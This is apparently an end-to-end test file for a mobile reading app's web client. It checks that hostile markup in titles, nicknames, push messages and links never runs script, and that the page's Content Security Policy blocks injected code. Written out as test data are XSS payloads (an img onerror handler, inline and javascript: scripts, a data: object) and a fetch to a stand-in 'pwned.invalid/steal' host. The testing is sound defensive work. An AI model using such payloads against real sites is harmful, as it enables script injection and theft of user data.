// Content written by strangers: markup that runs script when treated as HTML, in every text the
// client shows (titles, bodies, captions, comments, nicknames, push titles, column names, order
// fields) and in the addresses it opens. None of it may run, anywhere, with the page's security
// policy and without it; and the policy itself stops what would get past the app.
import { createHash } from 'node:crypto';
import { beforeAll, describe, expect, it } from 'vitest';
import { CANARY, HOSTILE_ADDRESS, MARKUP_CORPUS, withMarkup } from '../content-server/src/hostile';
import { appUrl, dev, serverUrl, shot, atScreen, stillness } from './harness';
import { hostilePhone, leaveSplash, pool, soundStart, startApp, table, walk, type HostilePhone, type Seeded } from './hostileKit';

let seeded: Seeded & { font: number };
let profile: Record<string, unknown>;

beforeAll(async () => {
  ({ seeded, profile } = await soundStart(appUrl()));
});

/** The reader's store with markup in every text: snapshot, history, searches, nickname, push inbox. */
function hostileStore() {
  let k = 0;
  const spoil = <T>(v: T): T => {
    const out = withMarkup(v, k);
    k += out.used;
    return out.value as T;
  };
  return {
    profile: { ...profile, nickname: MARKUP_CORPUS[1] + String(profile.nickname) },
    columns: spoil(seeded.columns),
    history: spoil(seeded.history),
    search: seeded.search.map((s, i) => MARKUP_CORPUS[(i * 7) % MARKUP_CORPUS.length] + s),
    message: [{ title: MARKUP_CORPUS[4] + '新刊上线', type: 10, id: String(seeded.history[0]?.id ?? ''), url: HOSTILE_ADDRESS, imageIds: '', articleIds: '' }],
    font: seeded.font,
  };
}

interface Run { policy: boolean; phone: HostilePhone; screens: number; controls: number; shownAsText: number; payloads: number; adFrames: number }

async function corpusRun(policy: boolean): Promise<Run> {
  const phone = await hostilePhone({ bypassCSP: !policy, store: hostileStore(), timeLimitMs: 6000, animated: false });
  try {
    await dev('fail', { path: '', mode: 'markup', client: phone.client });
    // The splash advertisement's link is a script address: tapped, the ad screen shows an empty page.
    await phone.page.goto(appUrl() + '#/');
    await phone.page.locator('.splash-image').click({ timeout: 15000 });
    await atScreen(phone.page, '/ad', 10000);
    const adFrames = await phone.page.locator('ion-router-outlet > .ion-page:not(.ion-page-hidden) iframe').count();
    await phone.page.evaluate(() => history.back());
    await leaveSplash(phone.page);
    // The home screen with the server's spoiled answers: the payloads show as the text they are.
    await phone.page.locator('.home-page:not(.off) .feed-row').first().waitFor({ timeout: 15000 });
    await stillness(phone.page);
    const shownAsText = await phone.page.evaluate((c) => document.body.innerText.split(c + '(').length - 1, CANARY);
    await shot(phone.page, `hostile-corpus-home${policy ? '' : '-no-policy'}`);
    // A push while the app runs: its alert and custom message carry markup too.
    await dev('push', {
      alert: MARKUP_CORPUS[13] + '今日推送',
      message: { type: 10, id: String(seeded.history[0]?.id ?? ''), url: HOSTILE_ADDRESS, keywords: MARKUP_CORPUS[2], headImages: '"><img src=x onerror=' + CANARY + '(91)>', imageIds: [MARKUP_CORPUS[3]] },
    });
    // The notification's banner, tapped: the push record opens the detail screen.
    const banner = phone.page.locator('[data-lumora-push-banner]');
    await banner.waitFor({ timeout: 10000 });
    expect(await banner.innerText()).toBe(MARKUP_CORPUS[13] + '今日推送');
    await banner.click();
    await atScreen(phone.page, '/detail', 10000);
    await phone.page.evaluate(() => history.back());
    await phone.page.waitForFunction(() => location.hash === '#/', undefined, { timeout: 10000 });
    const result = await walk(phone.page, { label: policy ? 'markup/policy' : 'markup/no policy', requestLimitMs: 6000 });
    const rules = await dev<{ client: string; used: number }[]>('fail');
    const payloads = rules.find((r) => r.client === phone.client)?.used ?? 0;
    return { policy, phone, screens: new Set(result.screens).size, controls: result.controls, shownAsText, payloads, adFrames };
  } finally {
    await dev(`fail?client=${encodeURIComponent(phone.client)}`, undefined, 'DELETE').catch(() => undefined);
    await phone.browser.close();
  }
}

/** The screens that show a sanitised body (an article, the about-us page, the subscription rules). */
const BODY_SCREENS = /^#\/(detail|aboutus|subscription)\b/;

describe('hostile content', () => {
  it('markup in every text and address, on every screen: no script runs, with the security policy and without it', async () => {
    const runs = await pool([false, true], 2, corpusRun);
    console.log('\nHostile corpus\n' + table(
      ['security policy', 'screens', 'controls', 'payloads served', 'shown as text on the home screen', 'scripts run', 'policy violations', 'uncaught errors', 'errors logged'],
      runs.map((r) => [r.policy ? 'on' : 'off', r.screens, r.controls, r.payloads, r.shownAsText, r.phone.rec.canary.length, r.phone.rec.csp.length, r.phone.rec.errors.length, r.phone.rec.logged.length]),
    ));
    for (const r of runs) {
      expect(r.payloads, 'the server spoiled its answers').toBeGreaterThan(MARKUP_CORPUS.length);
      expect(r.shownAsText, 'the home screen shows the markup as text').toBeGreaterThan(0);
      expect(r.phone.rec.canary).toEqual([]);
      expect(r.adFrames, 'a frame for the script address').toBe(0);
      // Nothing reached the page that the policy had to stop: the app's own rendering held. One
      // kind of report is no such thing: the sanitiser parses a body in the page's own context
      // before it drops its handler attributes, and Chromium reports each handler of that inert
      // parse to the policy (seen with DOMPurify alone on a page with this policy: a report per
      // `onerror`, `onload`, `onclick`), though none is ever attached or run. Such a report names
      // no element of the page; it may arrive after the walk has left the body's screen (an
      // answer applied to a detail screen already going back), so the address alone cannot tell.
      const inertParse = (v: (typeof r.phone.rec.csp)[number]) =>
        v.directive === 'script-src-attr' && v.blocked === 'inline' && (BODY_SCREENS.test(v.at ?? '') || v.inPage === false);
      const reached = r.phone.rec.csp.filter((v) => !inertParse(v));
      expect(reached).toEqual([]);
      expect(r.phone.rec.errors).toEqual([]);
      expect(r.phone.rec.rejections).toEqual([]);
    }
  }, 300000);

  it('the policy stops script that gets into the page, and lets the app load what it needs', async () => {
    const phone = await hostilePhone({ timeLimitMs: 6000 });
    try {
      await startApp(phone.page, appUrl());
      const other = serverUrl().replace('127.0.0.1', 'localhost');
      const out = await phone.page.evaluate(async ({ canary, base, other }) => {
        const got: Record<string, string> = {};
        const call = (n: number) => `${canary}(${n})`;
        const wait = (ms: number) => new Promise((r) => setTimeout(r, ms));
        document.body.insertAdjacentHTML('beforeend', `<img src="x:x" onerror="${call(201)}"><div onclick="${call(202)}" id="probe-click">x</div>`);
        document.getElementById('probe-click')!.click();
        const inline = document.createElement('script');
        inline.textContent = call(203);
        document.body.append(inline);
        const foreign = document.createElement('script');
        foreign.src = other + 'oss/cdn/x.js';
        document.body.append(foreign);
        try { setTimeout(call(204) as unknown as () => void); } catch { /* refused */ }
        const frame = document.createElement('iframe');
        frame.src = `javascript:${call(205)}`;
        document.body.append(frame);
        const object = document.createElement('object');
        object.data = `data:text/html,<script>${call(206)}</script>`;
        document.body.append(object);
        try {
          await fetch('https://pwned.invalid/steal');
          got.foreignFetch = 'sent';
        } catch (e) {
          got.foreignFetch = (e as Error).name;
        }
        const load = (src: string) => new Promise<string>((resolve) => {
          const img = new Image();
          img.onload = () => resolve('loaded');
          img.onerror = () => resolve('refused');
          img.src = src;
        });
        got.foreignImage = await load('https://pwned.invalid/x.png');
        got.dataImage = await load('data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=');
        got.serverImage = await load(base + 'oss/cdn/avater/750000000000000000000001.png');
        await wait(500);
        return got;
      }, { canary: CANARY, base: serverUrl(), other });
      await phone.page.waitForTimeout(300); // (checks an absence: nothing comes within this time)
      const directives = [...new Set(phone.rec.csp.map((v) => v.directive))].sort();
      console.log('\nPolicy probe: ' + JSON.stringify(out) + '\nViolations: ' + JSON.stringify(phone.rec.csp));
      expect(phone.rec.canary).toEqual([]);
      expect(out).toEqual({ foreignFetch: 'TypeError', foreignImage: 'refused', dataImage: 'loaded', serverImage: 'loaded' });
      expect(directives).toEqual(['connect-src', 'img-src', 'object-src', 'script-src', 'script-src-attr', 'script-src-elem']);
      expect(phone.rec.csp.filter((v) => v.directive === 'script-src-elem').map((v) => v.blocked)).toEqual(expect.arrayContaining(['inline', other + 'oss/cdn/x.js']));
    } finally {
      await phone.browser.close();
    }
  });

  it('the built page: its policy comes first, scripts by address from the app itself or by the hash of their text, no handler', async () => {
    const html = await (await fetch(appUrl())).text();
    const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html);
    expect(meta).not.toBeNull();
    const policy = Object.fromEntries(meta![1].split('; ').map((d) => [d.split(' ')[0], d.split(' ').slice(1)]));
    const [self, ...hashes] = policy['script-src'];
    expect(self).toBe("'self'");
    expect(policy['object-src']).toEqual(["'none'"]);
    expect(policy['connect-src']).toContain(new URL(serverUrl()).origin);
    expect(html.indexOf('Content-Security-Policy')).toBeLessThan(html.indexOf('<script'));
    const scripts = [...html.matchAll(/<script\b([^>]*)>([\s\S]*?)<\/script>/g)];
    const written = scripts.filter(([, attrs]) => !/\ssrc=/.test(attrs));
    // The first look's script, written into the page: the policy allows exactly its text, and no other.
    expect(written).toHaveLength(1);
    expect(written.map(([, , body]) => `'sha256-${createHash('sha256').update(body).digest('base64')}'`)).toEqual(hashes);
    for (const [, attrs, body] of scripts.filter((s) => !written.includes(s))) {
      expect(body.trim()).toBe('');
      expect(attrs).toMatch(/\ssrc="\.?\/[^"/][^"]*"/);
    }
    expect(html).not.toMatch(/\son[a-z]+\s*=/i);
  });
});
